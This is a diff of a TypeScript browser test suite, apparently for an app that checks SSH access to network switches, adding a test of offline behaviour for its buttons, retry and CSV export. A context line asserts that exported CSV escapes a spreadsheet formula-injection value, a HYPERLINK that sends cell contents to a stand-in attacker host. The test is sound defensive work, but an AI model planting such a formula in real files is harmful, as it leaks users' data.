@@ -433,3 +433,37 @@ describe('the connection to the local service', () => {
     expect(csv).toContain(`"'=HYPERLINK(""http://attacker.invalid/?""&A1,""Click"")"`);
   });
 });
+
+describe('offline', () => {
+  it('disables Start and the footer, while a row retry and the toolbar links stay usable', async () => {
+    const { closedPort } = await import('../switch/simSwitch');
+    const [good] = await switchesAt(80, [{}]);
+    const refused = { host: '127.0.0.81', port: await closedPort('127.0.0.81') };
+    const run = await toSshStep(h, [good, refused]);
+    const { page } = run;
+    const network = (online: boolean) =>
+      page.evaluate((on) => window.dispatchEvent(new Event(on ? 'online' : 'offline')), online);
+    const start = page.getByRole('button', { name: 'Start SSH authentication' });
+    await network(false);
+    await page.getByText('No internet connection').waitFor();
+    expect(await start.isDisabled()).toBe(true);
+    await network(true);
+    await start.click();
+    await allFinished(page);
+    await network(false);
+    await page.getByText('No internet connection').waitFor();
+    expect(await footer(page).primary.isDisabled()).toBe(true);
+    expect(await footer(page).tertiary.isDisabled()).toBe(true);
+    expect(await footer(page).back.isDisabled()).toBe(true);
+    await settled(page);
+    await h.shot(run, 'ssh-offline');
+    expect(await page.getByText('Export errors as CSV').isEnabled()).toBe(true);
+    const pings = run.frames.sent('device/ping').length;
+    await row(page, address(refused)).getByText('Retry', { exact: true }).click();
+    await expect.poll(() => run.frames.sent('device/ping').length).toBe(pings + 1);
+    await network(true);
+    await page.getByText('No internet connection').waitFor({ state: 'detached' });
+    await allFinished(page);
+    expect(await footer(page).primary.isEnabled()).toBe(true);
+  });
+});
